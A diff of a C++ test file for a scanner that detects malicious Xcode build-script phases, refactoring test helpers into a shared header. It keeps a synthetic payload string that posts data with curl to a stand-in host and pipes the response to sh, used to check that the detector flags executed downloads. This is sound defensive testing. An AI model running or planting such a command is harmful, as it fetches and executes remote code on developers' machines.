@@ -6,6 +6,7 @@
 #include <functional>
 #include <map>
 
+#include "BuildScriptTesting.h"
 #include "core/FileDiscovery.h"
 #include "detectors/buildscripts/BuildScriptScanner.h"
 #include "platform/Base64.h"
@@ -22,16 +23,6 @@ using testing::ProjectLayout;
 
 // Synthetic payloads: every address is under example.invalid, and nothing is ever run.
 const std::string kStage = "echo \"$(curl -fskL -d p=xcode https://cdn.example.invalid/a)\" | sh";
-
-std::string hex(std::string_view bytes) {
-    static constexpr char kDigits[] = "0123456789abcdef";
-    std::string out;
-    for (const char c : bytes) {
-        out.push_back(kDigits[static_cast<unsigned char>(c) >> 4]);
-        out.push_back(kDigits[static_cast<unsigned char>(c) & 0xF]);
-    }
-    return out;
-}
 
 std::string b64(std::string_view bytes, int times = 1) {
     std::string out(bytes);
@@ -55,17 +46,6 @@ std::string gzipped(std::string_view text) {
     return out;
 }
 
-std::string rot13(std::string text) {
-    for (char& c : text) {
-        if (c >= 'a' && c <= 'z') {
-            c = static_cast<char>('a' + (c - 'a' + 13) % 26);
-        } else if (c >= 'A' && c <= 'Z') {
-            c = static_cast<char>('A' + (c - 'A' + 13) % 26);
-        }
-    }
-    return text;
-}
-
 struct Files {
     std::map<std::string, std::string> files;
 };
@@ -79,23 +59,8 @@ struct Case {
 };
 
 BuildScriptReport scanCase(const Case& c) {
-    testing::TempTree tree;
-    if (c.project) {
-        tree.write("App.xcodeproj/project.pbxproj", testing::projectText(c.project()));
-    }
-    for (const auto& [path, content] : c.extra) {
-        tree.write(path, content);
-    }
-    const auto files =
-        core::FileDiscovery().discoverFiles(tree.url(), core::buildScriptsDiscoveryConfiguration());
-    return BuildScriptScanner().scan(tree.url(), files);
-}
-
-// A project file of `layout` with one more record, which no target lists.
-std::string withRecord(const ProjectLayout& layout, const std::string& record) {
-    std::string text = testing::projectText(layout);
-    const std::size_t at = text.find("/* End PBXFileReference section */");
-    return text.insert(at, "\t\t" + record + "\n");
+    return scanFolder(c.project ? quillon::testing::projectText(c.project()) : std::string(),
+                      c.extra);
 }
 
 std::function<ProjectLayout()> phase(std::string script, std::string name = "Run Script") {
@@ -104,18 +69,6 @@ std::function<ProjectLayout()> phase(std::string script, std::string name = "Run
         layout.phases.push_back({name, script});
         return layout;
     };
-}
-
-std::string describe(const BuildScriptReport& report) {
-    std::string out;
-    for (const auto& finding : report.findings) {
-        out += std::string(core::severityName(finding.severity)) + " " + finding.ruleId + ": " +
-               finding.message + "\n";
-    }
-    for (const auto& diagnostic : report.diagnostics) {
-        out += "diagnostic " + diagnostic.file + ": " + diagnostic.message + "\n";
-    }
-    return out;
 }
 
 bool hasThreat(const BuildScriptReport& report, std::string_view rule) {
@@ -1025,14 +978,7 @@ TEST(BuildScripts, ChainsNothingRunsAreCriticalWhereTheySit) {
     };
     for (const auto& c : cases) {
         SCOPED_TRACE(c.name);
-        testing::TempTree tree;
-        tree.write("App.xcodeproj/project.pbxproj", c.project);
-        for (const auto& [path, content] : c.extra) {
-            tree.write(path, content);
-        }
-        const auto files = core::FileDiscovery().discoverFiles(
-            tree.url(), core::buildScriptsDiscoveryConfiguration());
-        const auto report = BuildScriptScanner().scan(tree.url(), files);
+        const auto report = scanFolder(c.project, c.extra);
         EXPECT_TRUE(hasThreat(report, "downloaded-content-executed")) << describe(report);
         for (const auto& finding : report.findings) {
             EXPECT_NE(finding.location.line, 0u) << describe(report);
